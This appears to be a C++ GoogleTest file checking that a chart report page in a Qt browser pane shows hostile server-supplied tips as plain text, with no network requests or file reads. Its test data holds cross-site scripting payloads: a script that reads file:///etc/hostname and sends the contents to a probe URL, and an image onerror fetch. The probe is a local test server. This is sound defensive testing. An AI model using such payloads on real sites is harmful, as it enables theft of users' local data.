// The chart page in a real browser pane: a server's tip that holds a script
// and images is shown as text, and nothing of it reaches the network or the
// user's files.
#include <gtest/gtest.h>

#include <atomic>
#include <filesystem>

#include "../platform/test_peers.h"
#include "chart/html_text.h"
#include "chart/report_page.h"
#include "chart_tables.h"
#include "platform/files.h"
#include "platform/qt/qt_browser_pane.h"
#include "temp_folder.h"
#include "web_test_support.h"

namespace tavrix {
namespace {

TEST(ReportPageInAPane, AHostileTipIsTextAndReachesNothing) {
    test::ensureWebApplication();
    test::HttpPeer server;
    std::atomic<int> probes{0};
    server.server.Get(R"(/probe.*)", [&](const httplib::Request&, httplib::Response& res) {
        ++probes;
        res.set_content("x", "text/plain");
    });
    server.start();

    // The tip as a hostile server (or anyone on a plain-HTTP path) would send it.
    const std::string probe = server.url("/probe");
    const std::vector<std::string> tips = {
        "$0$-<script>fetch('file:///etc/hostname').then(r=>r.text()).then(t=>fetch('" + probe + "?'+t));fetch('" +
            probe + "')</script>",
        "$$$-<img src=\"file:///etc/hostname\" onerror=\"fetch('" + probe + "-error')\"><img src=\"" + probe +
            "-img\"><b>bold stays</b>",
    };
    QuoteTable table;
    test::fillTable(table, test::dailyBars(60));
    test::TempFolder folder;
    const std::string page = folder.path() + "TEMP.htm";
    ASSERT_TRUE(files::writeTextLines(page, reportPageLines(table, Strategy{}, tips, chart::imageAddress("TEMP.bmp"))));

    QWidget window;
    window.resize(800, 600);
    QtBrowserPane pane(&window);
    pane.place(0, 0, 800, 600);
    pane.trustLocalFolder(folder.path(), server.url(""));
    window.show();
    pane.navigate(page);
    ASSERT_TRUE(test::waitFor([&] { return pane.readyState() == 4 && !pane.busy(); }));
    const DomDocument doc = pane.document();
    ASSERT_TRUE(doc.available);
    EXPECT_NE(doc.bodyText.find("<script>fetch('file:///etc/hostname')"), std::string::npos);
    EXPECT_NE(doc.bodyText.find("<img src=\"" + probe + "-img\">"), std::string::npos);
    EXPECT_NE(doc.bodyHtml.find("<b>bold stays</b>"), std::string::npos);
    EXPECT_EQ(doc.images.size(), 1u);  // the chart's own image only
    test::waitFor([] { return false; }, 1000);
    EXPECT_EQ(probes, 0);
}

}  // namespace
}  // namespace tavrix
